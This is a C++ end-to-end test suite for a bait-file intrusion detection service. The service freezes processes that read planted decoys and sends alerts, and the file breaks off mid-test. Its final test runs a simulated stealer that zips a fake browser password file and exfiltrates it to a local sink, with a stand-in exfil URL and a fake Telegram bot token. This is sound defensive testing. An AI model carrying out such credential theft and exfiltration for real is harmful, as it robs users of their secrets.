// The main road end to end, with real baits planted for a person of a fresh machine root and a
// real reader process: the instant road in a running service record with the real watcher, and
// the event-log road in a real `veq service run --console` process.
#include <algorithm>
#include <cctype>
#include <atomic>
#include <charconv>
#include <filesystem>
#include <fstream>
#include <iterator>
#include <mutex>
#include <set>
#include <cerrno>
#include <csignal>
#include <set>
#include <sstream>
#include <thread>

#include <fmt/format.h>
#include <gtest/gtest.h>

#include "activity/activity.h"
#include "alerts/alerts.h"
#include "base/jsonx.h"
#include "base/strings.h"
#include "config/config.h"
#include "config/secrets.h"
#include "install/sync.h"
#include "netguard/netguard.h"
#include "paths/paths.h"
#include "people/people.h"
#include "platform/account.h"
#include "platform/fs.h"
#include "platform/random.h"
#include "platform/linux/model.h"
#include "platform/linux/wfp_internal.h"
#include "platform/machine.h"
#include "platform/process.h"
#include "platform/scm.h"
#include "platform/testing/child_process.h"
#include "platform/testing/host_files.h"
#include "platform/testing/https_server.h"
#include "platform/testing/machine_root.h"
#include "platform/testing/matchers.h"
#include "platform/testing/netns.h"
#include "platform/testing/open_folder.h"
#include "platform/testing/smtp_server.h"
#include "procinfo/procinfo.h"
#include "procinfo/tree.h"
#include "service/service.h"
#include "winsec/winsec.h"

namespace veq {
namespace {

using namespace std::chrono_literals;
using testing::ChildProcess;
using testing::WaitFor;
using ::veq::testing::IsOk;

constexpr std::uint32_t kPersonUid = 1000;

std::int64_t monoNs() {
  return std::chrono::duration_cast<std::chrono::nanoseconds>(std::chrono::steady_clock::now().time_since_epoch())
      .count();
}

std::vector<std::int64_t> numbers(const std::string& line) {
  std::vector<std::int64_t> out;
  std::istringstream in(line);
  std::string word;
  while (in >> word) {
    std::int64_t v = 0;
    if (std::from_chars(word.data(), word.data() + word.size(), v).ec == std::errc()) out.push_back(v);
  }
  return out;
}

class ServiceE2E : public testing::MachineRootFixture {
 protected:
  void SetUp() override {
    MachineRootFixture::SetUp();
    if (!procinfo::SelfElevated()) GTEST_SKIP() << "fanotify and the object-access source need root";
    // The service blocks what it catches for real: in a network namespace of the test's own,
    // which its processes (and the service started from here) inherit.
    auto ns = testing::NetNamespace::Enter();
    ASSERT_THAT(ns, IsOk());
    ns_ = std::move(*ns);
  }
  void TearDown() override {
    if (ns_) (void)netguard::Guard().RemoveAll();  // puts the caught programs back in their cgroups
    ns_.reset();
    MachineRootFixture::TearDown();
  }

  // Plants the default baits for a person made in the machine model (of this test's root, or of
  // the root given, which VEQ_MACHINE_ROOT then names); the planted bait files.
  // inUse runs once the person exists, before the baits are planted.
  std::vector<std::string> plant(bool instantFreeze, const std::string& otherRoot = "",
                                 const std::function<void()>& inUse = nullptr) {
    if (!otherRoot.empty()) {
      setenv("VEQ_MACHINE_ROOT", otherRoot.c_str(), 1);
      platform::ResetMachineCache();
      EXPECT_TRUE(platform::EnsureMachine());
    }
    // The person's programs reach their folders through the machine root.
    std::filesystem::permissions(otherRoot.empty() ? root() : otherRoot,
                                 std::filesystem::perms::others_exec | std::filesystem::perms::group_exec,
                                 std::filesystem::perm_options::add);
    auto a = AddPerson("alex", kPersonUid);
    if (inUse) inUse();
    auto who = people::Lookup(a.sid.str());
    EXPECT_THAT(who, IsOk());
    config::Config cfg = install::RecommendedSettings(*who);
    cfg.InstantFreeze = instantFreeze;
    EXPECT_TRUE(config::SaveConfig(cfg));
    auto said = install::SyncBaits(cfg);
    EXPECT_THAT(said, IsOk());
    EXPECT_TRUE(winsec::EnsureFileSystemAudit());
    std::vector<std::string> files;
    auto st = config::LoadState();
    EXPECT_TRUE(st);
    for (const auto& [id, b] : st->Baits)
      for (const auto& f : b.Files)
        if (f.Audit && b.Status != "retired") files.push_back(f.Path);
    return files;
  }

  // The person's program: this test's own copy of the test child (copy n: another program). A
  // service freezes the other running copies of an unsigned reader, and must find none of
  // another test's processes.
  std::string readerProgram(int n = 0) {
    std::string path = programs_.host() + (n == 0 ? std::string("/reader") : "/reader" + std::to_string(n));
    if (!std::filesystem::exists(path)) {
      std::filesystem::copy_file(VEQ_PROC_CHILD, path);
      std::filesystem::permissions(path, std::filesystem::perms::owner_all | std::filesystem::perms::group_read |
                                             std::filesystem::perms::group_exec | std::filesystem::perms::others_read |
                                             std::filesystem::perms::others_exec);
    }
    return path;
  }

  // The newest of the last ten stored alerts that matches, once one is stored (a minute at most).
  std::optional<alerts::Alert> waitForAlert(const std::function<bool(const alerts::Alert&)>& match) {
    std::optional<alerts::Alert> got;
    (void)WaitFor(  // none within the minute: the caller's assertion on the empty result says so
        [&] {
          auto list = alerts::List(10);
          if (list)
            for (const auto& a : *list)
              if (match(a)) got = a;
          return got.has_value();
        },
        60s);
    return got;
  }

  // Starts `veq service run --console` and waits until it watches the Security log for bait reads.
  bool startListening(ChildProcess& service) {
    if (!service.Start({VEQ_BINARY, "service", "run", "--console"})) return false;
    for (auto line = service.ReadLine(60s); line; line = service.ReadLine(60s))
      if (line->find("watching Security log for bait access") != std::string::npos) return true;
    return false;
  }
  // Starts the test reader as the person (neither root nor signed), ready to read the host file.
  bool startPersonsReader(ChildProcess& reader, const std::string& hostFile, int copy = 0) {
    return reader.Start({"/usr/bin/setpriv", "--reuid=1000", "--regid=1000", "--clear-groups", readerProgram(copy),
                         "opener", hostFile}) &&
           reader.ReadLine().has_value();
  }

  std::string logText() {
    auto t = platform::ReadFile(paths::LogFile());
    return t ? *t : "";
  }
  bool logged(const std::string& part) { return logText().find(part) != std::string::npos; }

 private:
  testing::OpenFolder programs_;
  std::unique_ptr<testing::NetNamespace> ns_;
};

// ---- the instant road: a running service record with the real watcher ----

// The engine's answer at the open steered (the test reader is critical), the full decision after
// a freeze counted in its place; the rest is the service's own.
struct CriticalReader : service::InstantDecisions, service::FullDecisions {
  service::InstantDecisions* ownDecisions = nullptr;
  service::FullDecisions* ownFull = nullptr;
  std::atomic<int> handledOpens{0};

  // Puts itself in the hand-off's place of the engine's decisions.
  void steer(service::HandoffDeps& d) {
    ownDecisions = &d.decisions.get();
    ownFull = &d.full.get();
    d.decisions = *this;
    d.full = *this;
  }
  engine::InstantAnswer decide(std::uint32_t, std::string_view, detect::Op) override {
    return engine::InstantAnswer{true, "the test reader is critical"};
  }
  engine::rootList roots(std::uint32_t pid, std::int64_t ct) override { return ownDecisions->roots(pid, ct); }
  void handleOpen(std::uint32_t, std::string, detect::Op, Time, std::vector<std::uint32_t>) override { ++handledOpens; }
  void noteEvasion(std::uint32_t pid, const std::string& why) override { ownFull->noteEvasion(pid, why); }
  void handleAccess(detect::Access a) override { ownFull->handleAccess(std::move(a)); }
};

// Beside the steered answer: the opener's stop can be switched off, the first decision held, the
// freeze timed with the platform's own, what the full decision was handed and the opens seen kept.
struct Steer final : CriticalReader, service::TreeFreeze, service::OpenerStop, service::OpenSeen {
  std::mutex mu;
  std::atomic<std::int64_t> frozenAt{0};
  std::atomic<int> decisions{0}, opens{0};
  std::atomic<bool> holdOff{false};     // the opener is not stopped at its break
  std::function<void()> firstDecision;  // runs inside the first decision
  std::vector<std::string> handled;
  service::TreeFreeze* ownFreeze = nullptr;
  service::OpenerStop* ownStop = nullptr;
  service::OpenSeen* ownSeen = nullptr;

  void tune(service::HandoffDeps& d) {
    steer(d);
    ownFreeze = &d.freeze.get();
    ownStop = &d.stop.get();
    ownSeen = &d.seen.get();
    d.freeze = *this;
    d.stop = *this;
    d.seen = *this;
  }
  engine::InstantAnswer decide(std::uint32_t pid, std::string_view path, detect::Op op) override {
    if (decisions++ == 0 && firstDecision) firstDecision();
    return CriticalReader::decide(pid, path, op);
  }
  void handleOpen(std::uint32_t pid, std::string path, detect::Op, Time, std::vector<std::uint32_t> f) override {
    std::lock_guard lock(mu);
    handled.push_back(fmt::format("{} {} [{}]", pid, path, fmt::join(f, ",")));
  }
  procinfo::TreeResult suspendTree(std::uint32_t root, std::int64_t createTime, Timeline*) override {
    auto r = procinfo::SuspendTree(root, createTime);
    frozenAt = monoNs();
    return r;
  }
  std::vector<std::uint32_t> suspendMore(std::uint32_t root, std::int64_t createTime,
                                         const std::vector<std::uint32_t>& frozen) override {
    return ownFreeze->suspendMore(root, createTime, frozen);
  }
  // Stops without a hold, as its freeze holds nothing and the test resumes by a signal.
  bool hold(std::uint32_t pid) override { return !holdOff && procinfo::SuspendHeld(pid).has_value(); }
  void resume(std::uint32_t pid, std::int64_t ct) override { ownStop->resume(pid, ct); }
  bool stopped(std::uint32_t pid) override { return ownStop->stopped(pid); }
  void sawOpen(std::uint32_t pid, const std::string& path) override {
    ++opens;
    ownSeen->sawOpen(pid, path);
  }
};

class RunningService {
 public:
  RunningService(service::Options o) : srv(true, std::move(o)) {
    runner = std::jthread([this] { result = srv.run(ctx.get_token(), nullptr); });
  }
  ~RunningService() {
    ctx.request_stop();
    runner.join();
  }
  service::Server srv;
  std::stop_source ctx;
  Status result;
  std::jthread runner;
};

TEST_F(ServiceE2E, InstantRoadFreezesTheReaderInsideItsOpen) {
  auto files = plant(true);
  ASSERT_GE(files.size(), 2u);
  Steer steer;
  service::Options o;
  o.tuneHandoff = [&](service::HandoffDeps& d) { steer.tune(d); };
  RunningService svc(std::move(o));
  ASSERT_TRUE(svc.srv.waitReady(60s));
  auto& w = svc.srv.roles().watcher;
  ASSERT_TRUE(WaitFor([&] { return w.Count() == files.size() && w.Armed() == w.Count(); }, 30s));

  // One reader, one bait: frozen before its open returned, so it read nothing before the freeze.
  {
    ChildProcess reader;
    ASSERT_TRUE(reader.Start({readerProgram(), "opener", Host(files[0])}));
    ASSERT_TRUE(reader.ReadLine());
    ASSERT_TRUE(reader.WriteLine("read"));
    ASSERT_TRUE(WaitFor([&] { return testing::ProcessStopped(reader.pid()); })) << logText();
    EXPECT_TRUE(WaitFor([&] { return logged(fmt::format("(pid {}) opened {}; frozen ", reader.pid(), files[0])); }))
        << logText();
    EXPECT_TRUE(logged(" ms after the open"));
    ASSERT_TRUE(WaitFor([&] {
      std::lock_guard lock(steer.mu);
      return steer.handled.size() == 1;
    })) << "the full decision runs in a task after the freeze";
    EXPECT_EQ(steer.handled[0], fmt::format("{} {} [{}]", reader.pid(), files[0], reader.pid()));
    ASSERT_TRUE(procinfo::Resume(reader.pid()));
    auto line = reader.ReadLine();
    ASSERT_TRUE(line && line->starts_with("read ")) << line.value_or("(nothing)");
    auto n = numbers(*line);
    ASSERT_EQ(n.size(), 3u);
    EXPECT_GT(n[1], steer.frozenAt.load()) << "the open returned before the freeze";
    EXPECT_GT(n[2], 0) << "the bait reads once let go";
  }

  // One reader, two baits, its opener not stopped at the break: the second open waits for the
  // first decision and follows it.
  steer.holdOff = true;
  steer.decisions = 0;
  steer.opens = 0;
  std::atomic<bool> inFirst{false};
  steer.firstDecision = [&] {
    inFirst = true;
    // Held until the second open is paused and waiting on this decision.
    (void)WaitFor([&] { return steer.opens.load() == 2 && svc.srv.roles().handoff.holds().size() == 1; }, 20s);
  };
  ASSERT_TRUE(WaitFor([&] { return w.Armed() == w.Count(); }, 30s));
  ChildProcess reader;
  ASSERT_TRUE(reader.Start({readerProgram(), "opener", Host(files[0])}));
  ASSERT_TRUE(reader.ReadLine());
  ASSERT_TRUE(reader.WriteLine("readboth " + Host(files[1])));
  ASSERT_TRUE(WaitFor([&] { return inFirst.load(); }));
  ASSERT_TRUE(reader.WriteLine("go"));
  ASSERT_TRUE(WaitFor([&] { return testing::ProcessStopped(reader.pid()); })) << logText();
  ASSERT_TRUE(WaitFor([&] {
    return logged(fmt::format("instant: pid {} opened {} while its first bait open was being decided: held until it "
                              "was frozen",
                              reader.pid(), files[1]));
  })) << logText();
  EXPECT_EQ(steer.decisions.load(), 1) << "the second open followed the first decision";
  ASSERT_TRUE(procinfo::Resume(reader.pid()));
  auto line = reader.ReadLine();
  ASSERT_TRUE(line && line->starts_with("readboth ")) << line.value_or("(nothing)");
  auto n = numbers(*line);
  ASSERT_EQ(n.size(), 4u);
  EXPECT_GT(n[0], steer.frozenAt.load());
  EXPECT_GT(n[2], steer.frozenAt.load());
}

// The instant road holds what it froze before it lets the open go, whatever the full decision
// does later: a signal alone does not let the reader run, and once the person lets it go (the hold
// released, the reader resumed) it reads on and ends, never frozen again by a hold made later.
TEST_F(ServiceE2E, TheInstantRoadHoldsItsReaderBeforeItLetsTheOpenGo) {
  auto files = plant(true);
  ASSERT_FALSE(files.empty());
  CriticalReader critical;
  std::atomic<int>& handled = critical.handledOpens;
  service::Options o;
  o.tuneHandoff = [&](service::HandoffDeps& d) { critical.steer(d); };
  RunningService svc(std::move(o));
  ASSERT_TRUE(svc.srv.waitReady(60s));
  auto& w = svc.srv.roles().watcher;
  ASSERT_TRUE(WaitFor([&] { return w.Count() == files.size() && w.Armed() == w.Count(); }, 30s));

  const std::size_t held0 = procinfo::Held();
  ChildProcess reader;
  ASSERT_TRUE(reader.Start({readerProgram(), "opener", Host(files[0])}));
  ASSERT_TRUE(reader.ReadLine());
  ASSERT_TRUE(reader.WriteLine("read"));
  ASSERT_TRUE(WaitFor([&] { return handled.load() == 1; })) << logText();
  EXPECT_EQ(procinfo::Held(), held0 + 1) << "no hold when the road handed the reader on";
  ASSERT_EQ(::kill(static_cast<pid_t>(reader.pid()), SIGCONT), 0);
  if (platform::JobFreezerKind() == "cgroup2") {
    // Woken by the signal, it is caught by its hold's freeze before it runs a step of its own; the
    // freeze is reported once it is caught there again.
    EXPECT_TRUE(WaitFor([&] { return testing::ProcessStopped(reader.pid()); }, 10s))
        << "a signal alone let the held reader run";
  }

  // The person's answer: the hold let go, the reader resumed.
  const auto ct = procinfo::CreateTime(reader.pid());
  ASSERT_TRUE(ct);
  const std::string key = procinfo::HoldName(reader.pid(), *ct);
  ASSERT_TRUE(procinfo::DropHolds(Now().Add(1h), [&](const std::string& k) { return k != key; }));
  ASSERT_TRUE(procinfo::Resume(reader.pid()));
  auto line = reader.ReadLine();
  ASSERT_TRUE(line && line->starts_with("read ")) << line.value_or("(nothing)");
  ASSERT_TRUE(reader.WriteLine("eof"));
  EXPECT_EQ(reader.Wait(30s), 0) << logText();
  EXPECT_EQ(procinfo::Held(), held0);
}

// The threads of this process (the service record runs in it).
std::size_t threadCount() {
  std::size_t n = 0;
  for ([[maybe_unused]] const auto& e : std::filesystem::directory_iterator("/proc/self/task")) ++n;
  return n;
}

TEST_F(ServiceE2E, EveryReaderOfABaitAFrozenReaderHoldsOpenIsFrozenToo) {
  auto files = plant(true);
  ASSERT_FALSE(files.empty());
  Steer steer;
  service::Options o;
  o.tuneHandoff = [&](service::HandoffDeps& d) { steer.tune(d); };
  RunningService svc(std::move(o));
  ASSERT_TRUE(svc.srv.waitReady(60s));
  auto& w = svc.srv.roles().watcher;
  ASSERT_TRUE(WaitFor([&] { return w.Count() == files.size() && w.Armed() == w.Count(); }, 30s));

  // The first reader opens the bait and keeps it: frozen inside its open.
  ChildProcess holder;
  ASSERT_TRUE(holder.Start({readerProgram(), "opener", Host(files[0])}));
  ASSERT_TRUE(holder.ReadLine());
  ASSERT_TRUE(holder.WriteLine("hold"));
  ASSERT_TRUE(WaitFor([&] { return testing::ProcessStopped(holder.pid()); })) << logText();
  const std::size_t before = threadCount();

  // A dozen more at once while it holds the bait open: every one frozen before its open returned
  // (the service benchmark's burst has fifty).
  std::vector<ChildProcess> readers(12);
  for (auto& r : readers) {
    ASSERT_TRUE(r.Start({readerProgram(), "opener", Host(files[0])}));
    ASSERT_TRUE(r.ReadLine());
  }
  for (auto& r : readers) ASSERT_TRUE(r.WriteLine("read"));
  std::size_t most = before;
  ASSERT_TRUE(WaitFor(
      [&] {
        most = std::max(most, threadCount());
        return std::all_of(readers.begin(), readers.end(),
                           [](ChildProcess& r) { return testing::ProcessStopped(r.pid()); });
      },
      120s))
      << logText();
  EXPECT_LE(most, before + service::kAlertTasks + 2) << "threads grew with the readers";
  const std::int64_t seenAll = monoNs();
  for (auto& r : readers) {
    ASSERT_TRUE(procinfo::Resume(r.pid()));
    auto line = r.ReadLine();
    ASSERT_TRUE(line && line->starts_with("read ")) << line.value_or("(nothing)");
    EXPECT_GT(numbers(*line).at(1), seenAll) << "pid " << r.pid() << " came out of its open before it was frozen\n"
                                         << logText();
  }
  ASSERT_TRUE(procinfo::Resume(holder.pid()));
  EXPECT_EQ(holder.ReadLine().value_or(""), "held");
}

TEST_F(ServiceE2E, ASourceThatCannotStartSaysSoAndTheServiceRecovers) {
  auto files = plant(true);
  ASSERT_FALSE(files.empty());
  platform::FailFanotifyGroupsForTests(EMFILE);
  struct Restore {
    ~Restore() { platform::FailFanotifyGroupsForTests(0); }
  } restore;
  service::Options o;
  o.tuneRoute = [](service::RouteDeps& d) {
    d.retryAfter = 200ms;
    d.resubscribeAfter = 200ms;
  };
  RunningService svc(std::move(o));
  ASSERT_TRUE(svc.srv.waitReady(60s));
  ASSERT_TRUE(WaitFor([&] {
    return logged("subscribe: ") && logged("(retrying)") && logged("instant: can't guard the baits: ");
  }, 30s)) << logText();
  EXPECT_FALSE(logged("watching Security log for bait access")) << "watching while blind";
  auto item = [](const std::string& name) -> std::optional<config::HealthItem> {
    auto st = config::LoadState();
    if (st)
      for (const auto& h : st->Health)
        if (h.Name == name) return h;
    return std::nullopt;
  };
  svc.srv.roles().upkeep.healthCheck(false);
  auto auditing = item("File auditing");
  auto instant = item("Instant freeze");
  ASSERT_TRUE(auditing && instant);
  EXPECT_FALSE(auditing->OK);
  EXPECT_TRUE(auditing->Detail.starts_with("the Security log can't be watched: ")) << auditing->Detail;
  EXPECT_NE(auditing->Detail.find("Too many open files"), std::string::npos) << auditing->Detail;
  EXPECT_FALSE(instant->OK);
  EXPECT_TRUE(instant->Detail.starts_with("on, but guarding nothing: ")) << instant->Detail;

  // Groups can be had again: the service watches and guards without being told.
  platform::FailFanotifyGroupsForTests(0);
  auto& w = svc.srv.roles().watcher;
  ASSERT_TRUE(WaitFor([&] { return logged("watching Security log for bait access") && w.Armed() == w.Count(); }, 30s))
      << logText();
  EXPECT_TRUE(logged("instant: the baits are guarded again"));
  svc.srv.roles().upkeep.healthCheck(false);
  auditing = item("File auditing");
  instant = item("Instant freeze");
  ASSERT_TRUE(auditing && instant);
  EXPECT_TRUE(auditing->OK) << auditing->Detail;
  EXPECT_TRUE(instant->OK) << instant->Detail;
}

TEST_F(ServiceE2E, ABaitHeldOpenIsToldAsTamper) {
  auto files = plant(true);
  ASSERT_FALSE(files.empty());
  ChildProcess holder;  // opens the bait before any guard is there, and keeps it
  ASSERT_TRUE(holder.Start({readerProgram(), "opener", Host(files[0])}));
  ASSERT_TRUE(holder.ReadLine());
  ASSERT_TRUE(holder.WriteLine("hold"));
  ASSERT_EQ(holder.ReadLine().value_or(""), "held");
  Steer steer;
  service::Options o;
  o.tuneHandoff = [&](service::HandoffDeps& d) { steer.tune(d); };
  RunningService svc(std::move(o));
  ASSERT_TRUE(svc.srv.waitReady(60s));
  auto got = waitForAlert([&](const alerts::Alert& a) { return a.Title.starts_with("A bait is being held open: "); });
  ASSERT_TRUE(got) << logText();
  EXPECT_EQ(got->Kind, "tamper");
  ASSERT_EQ(got->Baits.size(), 1u);
  EXPECT_EQ(got->Baits[0].Path, files[0]);
  EXPECT_EQ(got->Baits[0].Access, "held open");
  EXPECT_NE(got->Summary.find(fmt::format("(pid {}) keeps this bait open", holder.pid())), std::string::npos)
      << got->Summary;
}

// ---- the event-log road: a real service process ----

TEST_F(ServiceE2E, EventLogRoadStoresTheAlertOfAReader) {
  auto files = plant(false);
  ASSERT_FALSE(files.empty());
  ChildProcess service;
  ASSERT_TRUE(startListening(service)) << logText();
  std::string bait = Host(files[0]);
  ChildProcess reader;
  ASSERT_TRUE(startPersonsReader(reader, bait));
  ASSERT_TRUE(reader.WriteLine("read"));
  auto readLine = reader.ReadLine();
  ASSERT_TRUE(readLine && readLine->starts_with("read ") && numbers(*readLine).at(2) > 0) << readLine.value_or("");
  auto got = waitForAlert([&](const alerts::Alert& a) { return a.Process && a.Process->PID == reader.pid(); });
  ASSERT_TRUE(got) << logText();
  ASSERT_FALSE(got->Baits.empty());
  EXPECT_EQ(got->Baits[0].Path, files[0]);
  EXPECT_EQ(got->Baits[0].Access, "read");
  if (logged("SuspendTree is not built yet") || logged("ImagePath is not built yet"))
    GTEST_SKIP() << "the alert is stored; the freeze and the reader's image wait for the service's host operations";
  EXPECT_EQ(got->Tier, "critical");
  EXPECT_FALSE(got->Process->Image.empty());
  EXPECT_TRUE(WaitFor([&] { return testing::ProcessStopped(reader.pid()); })) << logText();
  auto st = config::LoadState();
  ASSERT_TRUE(st);
  EXPECT_TRUE(std::any_of(st->Frozen.begin(), st->Frozen.end(),
                          [&](const config::FrozenProcess& f) { return f.PID == reader.pid(); }));
  // Its internet is cut for real: the rule in force matches the reader where it is held (the hold
  // may come after the block).
  auto blocked = waitForAlert([&](const alerts::Alert& a) {
    return a.ID == got->ID && std::any_of(a.Actions.begin(), a.Actions.end(), [](const alerts::ActionResult& r) {
             return r.Action == "block-program" && r.OK;
           });
  });
  ASSERT_TRUE(blocked) << logText();
  if (platform::JobFreezerKind() == "cgroup2") {
    EXPECT_TRUE(WaitFor([] { return platform::WfpTableForTests().find("veq-holds/") != std::string::npos; }))
        << platform::WfpTableForTests();
  }
}

// The phone hears of the catch: one message to the person's ntfy server, urgent, naming the alert.
TEST_F(ServiceE2E, ABaitReadReachesThePhone) {
  auto files = plant(false);
  ASSERT_FALSE(files.empty());
  testing::HttpsServer ntfy("ntfy.test");
  ASSERT_TRUE(ntfy.ok()) << ntfy.error();
  ASSERT_TRUE(platform::AddTrustedRootForTests(ntfy.CAPem()));
  ntfy.Handle("POST", "/veq-e2e-topic", [](const testing::HttpsServer::Request&) {
    return testing::HttpsServer::Answer(200, "{}");
  });
  config::Secrets secrets;
  secrets.Phone.Kind = "ntfy";
  secrets.Phone.Ntfy.Server = "https://127.0.0.1:" + std::to_string(ntfy.port());
  secrets.Phone.Ntfy.Topic = "veq-e2e-topic";
  ASSERT_TRUE(config::SaveSecrets(secrets));

  ChildProcess service;
  ASSERT_TRUE(startListening(service)) << logText();
  ChildProcess reader;
  ASSERT_TRUE(startPersonsReader(reader, Host(files[0])));
  ASSERT_TRUE(reader.WriteLine("read"));
  ASSERT_TRUE(reader.ReadLine());
  auto got = waitForAlert([&](const alerts::Alert& a) { return a.Process && a.Process->PID == reader.pid(); });
  ASSERT_TRUE(got) << logText();
  ASSERT_TRUE(WaitFor([&] { return logged("phone alert sent for " + got->ID); }, 60s)) << logText();
  auto seen = ntfy.Requests();
  ASSERT_EQ(seen.size(), 1u) << logText();
  EXPECT_EQ(seen[0].Method, "POST");
  EXPECT_EQ(seen[0].Header("Priority"), "5");
  EXPECT_TRUE(seen[0].Body.ends_with("Alert " + got->ID)) << seen[0].Body;
}

// The same alert by e-mail: one message through STARTTLS, its title one Subject header.
TEST_F(ServiceE2E, ABaitReadReachesThePhoneByMail) {
  auto files = plant(false);
  ASSERT_FALSE(files.empty());
  testing::SmtpServer mail({});
  ASSERT_TRUE(mail.ok()) << mail.error();
  ASSERT_TRUE(platform::AddTrustedRootForTests(mail.CAPem()));
  config::Secrets secrets;
  secrets.Phone.Kind = "email";
  secrets.Phone.Email.Host = "127.0.0.1";
  secrets.Phone.Email.Port = mail.port();
  secrets.Phone.Email.Username = "me@example.org";
  secrets.Phone.Email.Password = "pw-secret-1";
  secrets.Phone.Email.To = "alex@example.org";
  ASSERT_TRUE(config::SaveSecrets(secrets));

  ChildProcess service;
  ASSERT_TRUE(startListening(service)) << logText();
  ChildProcess reader;
  ASSERT_TRUE(startPersonsReader(reader, Host(files[0])));
  ASSERT_TRUE(reader.WriteLine("read"));
  ASSERT_TRUE(reader.ReadLine());
  auto got = waitForAlert([&](const alerts::Alert& a) { return a.Process && a.Process->PID == reader.pid(); });
  ASSERT_TRUE(got) << logText();
  ASSERT_TRUE(WaitFor([&] { return logged("phone alert sent for " + got->ID); }, 60s)) << logText();
  auto t = mail.Transcript();
  EXPECT_EQ(std::count(t.begin(), t.end(), "DATA"), 1) << logText();
  std::vector<std::string> subjects;
  std::copy_if(t.begin(), t.end(), std::back_inserter(subjects),
               [](const std::string& l) { return l.starts_with("Subject:"); });
  ASSERT_EQ(subjects.size(), 1u);
  EXPECT_TRUE(subjects[0].starts_with("Subject: " + got->Title)) << subjects[0];
  auto end = std::find(t.begin(), t.end(), ".");  // the end of the message
  ASSERT_NE(end, t.end());
  ASSERT_NE(end, t.begin());
  EXPECT_EQ(*std::prev(end), "Alert " + got->ID);
}

// A network namespace of the test's own, joined to the test's by a veth pair.
class FarNetwork {
 public:
  FarNetwork() {
    auto r = platform::RandomU64();
    tag_ = fmt::format("{:06x}", r & 0xFFFFFF);
    name_ = "veq-" + tag_;
    const std::string net = fmt::format("198.18.{}.", (r >> 24) & 0xFF);
    const int last = static_cast<int>(((r >> 32) & 0x3F) * 4);
    near_ = net + std::to_string(last + 1);
    far_ = net + std::to_string(last + 2);
    ok_ = ip({"netns", "add", name_}) &&
          ip({"link", "add", "vq" + tag_ + "a", "type", "veth", "peer", "name", "vq" + tag_ + "b"}) &&
          ip({"link", "set", "vq" + tag_ + "b", "netns", name_}) && ip({"addr", "add", near_ + "/30", "dev", "vq" + tag_ + "a"}) &&
          ip({"link", "set", "vq" + tag_ + "a", "up"}) && ip({"-n", name_, "addr", "add", far_ + "/30", "dev", "vq" + tag_ + "b"}) &&
          ip({"-n", name_, "link", "set", "vq" + tag_ + "b", "up"});
  }
  ~FarNetwork() {
    (void)ip({"link", "del", "vq" + tag_ + "a"});
    (void)ip({"netns", "del", name_});
  }
  bool ok() const { return ok_; }
  const std::string& name() const { return name_; }
  const std::string& far() const { return far_; }

 private:
  static bool ip(std::vector<std::string> args) {
    args.insert(args.begin(), "/usr/sbin/ip");
    ChildProcess c;
    if (!c.Start(args)) return false;
    auto rc = c.Wait();
    return rc && *rc == 0;
  }
  std::string tag_, name_, near_, far_;
  bool ok_ = false;
};

// A stealer of the person's: it keeps the person's real saved passwords open, packs a copy into a
// zip in Temp, sends it to a server on another network, then reads a bait. The catch's autopsy
// names all of that, keeps the evidence, and the person hears of it on the desktop.
TEST_F(ServiceE2E, TheAutopsyOfAStealerNamesWhatItTookAndWhereItWent) {
  const std::string profile = "C:\\Users\\alex\\AppData\\Local";
  const std::string loginData = profile + "\\Google\\Chrome\\User Data\\Default\\Login Data";
  auto own = [&](const std::string& winPath, const std::string& content) {
    const std::string host = Host(winPath);
    std::filesystem::create_directories(std::filesystem::path(host).parent_path());
    if (!content.empty()) std::ofstream(host, std::ios::binary) << content;
    // The person's own: every folder from the profile down, and the file.
    for (auto p = std::filesystem::path(host); p.string().size() >= Host(profile).size(); p = p.parent_path())
      (void)testing::HostChown(p.string(), kPersonUid);
  };
  auto files = plant(false, "", [&] {
    const std::string chrome = Host("C:\\Program Files\\Google\\Chrome\\Application\\chrome.exe");
    std::filesystem::create_directories(std::filesystem::path(chrome).parent_path());
    std::ofstream(chrome, std::ios::binary) << "MZ";
    own(profile + "\\Google\\Chrome\\User Data\\Local State", "{\"profile\":{\"info_cache\":{\"Default\":{}}}}");
    own(loginData, std::string("SQLite format 3\0", 16) + "logins: alex@example.org hunter2");
    own(profile + "\\Temp\\x", "");
  });
  ASSERT_FALSE(files.empty());
  FarNetwork far;
  if (!far.ok()) GTEST_SKIP() << "this machine can't make a network namespace with a veth pair";
  ChildProcess server;
  ASSERT_TRUE(server.Start({"/usr/sbin/ip", "netns", "exec", far.name(), VEQ_PROC_CHILD, "sink", far.far(), "5555"}));
  ASSERT_EQ(server.ReadLine(), "listening");

  // The person's desktop, where their `veq notify` records what it shows.
  const std::string desk = root() + "/desktop";
  std::filesystem::create_directories(desk);
  std::filesystem::permissions(desk, std::filesystem::perms::all);
  ChildProcess service;
  ASSERT_TRUE(startListening(service)) << logText();
  const std::string hex = str::ToLower(str::HexEncode(platform::RandomBytes(6)));
  const std::string url = "https://exfil-" + hex + ".example.net/upload";
  const std::string token = "7312456890:AA" + hex + std::string(33 - hex.size(), 'q');
  const std::string zip = profile + "\\Temp\\loot-" + hex + ".zip";
  ChildProcess stealer;
  ASSERT_TRUE(stealer.Start({"/usr/bin/setpriv", "--reuid=1000", "--regid=1000", "--clear-groups", readerProgram(),
                             "stealer", Host(loginData), Host(zip), far.far(), "5555", Host(files[0]), url, token}));
  ASSERT_EQ(stealer.ReadLine(), "connected") << logText();
  ASSERT_TRUE(stealer.WriteLine("go"));
  auto done = stealer.ReadLine();
  ASSERT_TRUE(done && done->starts_with("done ") && numbers(*done).at(0) > 0) << done.value_or("");
  auto got = server.ReadLine();
  ASSERT_TRUE(got && got->starts_with("got ")) << got.value_or("");

  auto caught = waitForAlert([&](const alerts::Alert& a) {
    return a.Process && a.Process->PID == stealer.pid() && a.Autopsy && !a.Autopsy->Finished.IsZero();
  });
  if (!caught) caught = waitForAlert([&](const alerts::Alert& a) {  // a slow machine: a minute more
    return a.Process && a.Process->PID == stealer.pid() && a.Autopsy && !a.Autopsy->Finished.IsZero();
  });
  ASSERT_TRUE(caught) << logText();
  const alerts::Autopsy& au = *caught->Autopsy;
  EXPECT_EQ(au.Answer, "read") << jsonx::Marshal(au, 2);
  std::set<std::string> how;
  for (const auto& r : au.Reads)
    if (r.Path == loginData) how.insert(r.How);
  EXPECT_TRUE(how.contains("the flight recorder saw it open it")) << jsonx::Marshal(au.Reads, 2);
  EXPECT_TRUE(how.contains("it has it open right now")) << jsonx::Marshal(au.Reads, 2);
  std::set<std::string> addresses;
  for (const auto& a : au.Addresses) addresses.insert(a.Kind + " " + a.Value);
  EXPECT_TRUE(addresses.contains("url " + url)) << jsonx::Marshal(au.Addresses, 2);
  EXPECT_TRUE(addresses.contains("telegram-bot " + token)) << jsonx::Marshal(au.Addresses, 2);
  bool zipped = false;
